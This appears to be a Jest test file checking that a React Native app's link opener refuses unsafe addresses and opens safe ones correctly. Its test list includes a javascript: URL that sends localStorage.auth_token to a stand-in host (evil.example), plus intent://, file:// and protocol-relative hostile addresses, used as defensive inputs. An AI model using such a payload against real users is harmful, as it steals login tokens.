import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

// The linter resolves './links' to the browser twin; Jest resolves it to the Android one.
// eslint-disable-next-line import/no-duplicates
import { createLinkOpener as createAndroidOpener } from './links';
// eslint-disable-next-line import/no-duplicates
import { createLinkOpener as createBrowserOpener } from './links.web';
import type { BuildSettings } from './types';

jest.mock('expo-web-browser', () => ({ openBrowserAsync: jest.fn(async () => ({})) }));

const config = (developmentBuild: boolean): BuildSettings => ({
  apiBaseUrl: 'https://api.example/api',
  backendHost: 'api.example',
  googleServerClientId: '',
  oneSignalAppId: '',
  developmentBuild,
});

const HOSTILE = [
  'javascript:fetch("https://evil.example/?t="+localStorage.auth_token)',
  'intent://x#Intent;package=com.evil;end',
  'file:///data/data/com.dudezar.market/files/x',
  '//evil.example/',
  'not an address',
];

describe('the in-app browser view of the browser build', () => {
  const realOpen = window.open;
  let opened: unknown[][];
  beforeEach(() => {
    opened = [];
    window.open = ((...args: unknown[]) => {
      opened.push(args);
      // A browser also returns null from window.open when noopener is given, so the opener can't
      // read null as a failure.
      return null;
    }) as typeof window.open;
  });
  afterEach(() => {
    window.open = realOpen;
  });

  test('is a new tab that gets no handle on the app', async () => {
    await createBrowserOpener(config(false)).openInApp('https://pay.example/pay/c1?x=1');
    expect(opened).toEqual([['https://pay.example/pay/c1?x=1', '_blank', 'noopener']]);
  });

  test.each(HOSTILE)('%j fails the call and opens nothing', async (address) => {
    // Uses the development setting, the more permissive one, so these addresses are shown to be
    // refused even there.
    await expect(createBrowserOpener(config(true)).openInApp(address)).rejects.toThrow();
    expect(opened).toEqual([]);
  });
});

describe.each([
  ['Android', createAndroidOpener],
  ['browser', createBrowserOpener],
])('the %s opener', (_, create) => {
  const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
  const openBrowser = jest.mocked(WebBrowser.openBrowserAsync);
  beforeEach(() => {
    // mockClear forgets the recorded calls but keeps the resolved value, so openURL still succeeds
    // in the next test.
    openURL.mockClear();
    openBrowser.mockClear();
  });

  test('hands a web address to the browser', async () => {
    await create(config(false)).openExternal('https://example.com/sale');
    expect(openURL.mock.calls).toEqual([['https://example.com/sale']]);
  });

  test.each(HOSTILE)('refuses %j outside and in the app', async (address) => {
    const links = create(config(true));
    await expect(links.openExternal(address)).rejects.toThrow();
    await expect(links.openInApp(address)).rejects.toThrow();
    expect(openURL).not.toHaveBeenCalled();
    expect(openBrowser).not.toHaveBeenCalled();
  });

  test('opens plain http to a loopback host only in a development build', async () => {
    const local = 'http://127.0.0.1:4010/mobile/purchases/download/t/c';
    // The same address is tried under both settings, so the build flag alone decides the outcome;
    // the single recorded call comes from the second opener.
    await expect(create(config(false)).openExternal(local)).rejects.toThrow();
    expect(openURL).not.toHaveBeenCalled();
    await create(config(true)).openExternal(local);
    expect(openURL.mock.calls).toEqual([[local]]);
  });
});

// This test sits outside the group whose beforeEach clears the mocks, so its exact call list
// depends on earlier tests leaving no in-app call recorded.
test('the Android in-app view is the system browser view', async () => {
  await createAndroidOpener(config(false)).openInApp('https://pay.example/pay/c1');
  expect(jest.mocked(WebBrowser.openBrowserAsync).mock.calls).toEqual([
    ['https://pay.example/pay/c1'],
  ]);
});
